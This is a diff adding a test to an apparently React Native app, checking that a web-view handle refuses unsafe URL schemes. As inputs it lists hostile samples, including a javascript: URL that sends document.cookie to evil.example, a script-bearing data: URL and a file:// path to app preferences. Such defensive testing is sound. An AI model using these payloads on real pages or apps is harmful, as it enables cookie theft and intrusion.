@@ -179,6 +179,27 @@ describe('set-up', () => {
     ]);
   });
 
+  it.each([
+    ["javascript:fetch('https://evil.example/?c='+document.cookie)"],
+    ['javascript://app.quorla.jp/%0aalert(1)'],
+    ['file:///data/data/jp.quorla.app/shared_prefs/x.xml'],
+    ['intent://app.quorla.jp/#Intent;scheme=https;end'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['about:blank'],
+  ])('the handle never hands %s to the native web view', async (url) => {
+    const { onWebViewCreated } = await renderHost();
+    const handle = onWebViewCreated.mock.calls[0]![0];
+    mockDispatchCommand.mockClear();
+    let refusal: unknown;
+    await act(async () => {
+      refusal = await handle.loadUrl(url).catch((error: unknown) => error);
+    });
+    expect(refusal).toBeInstanceOf(TypeError);
+    // The refusal names the scheme only: such an address may carry anything.
+    expect((refusal as TypeError).message).not.toContain(url.slice(url.indexOf(':') + 1));
+    expect(mockDispatchCommand).not.toHaveBeenCalled();
+  });
+
   it('the handle follows the events: address, history and scroll', async () => {
     const { emit, onWebViewCreated } = await renderHost();
     const webViewController = onWebViewCreated.mock.calls[0]![0];
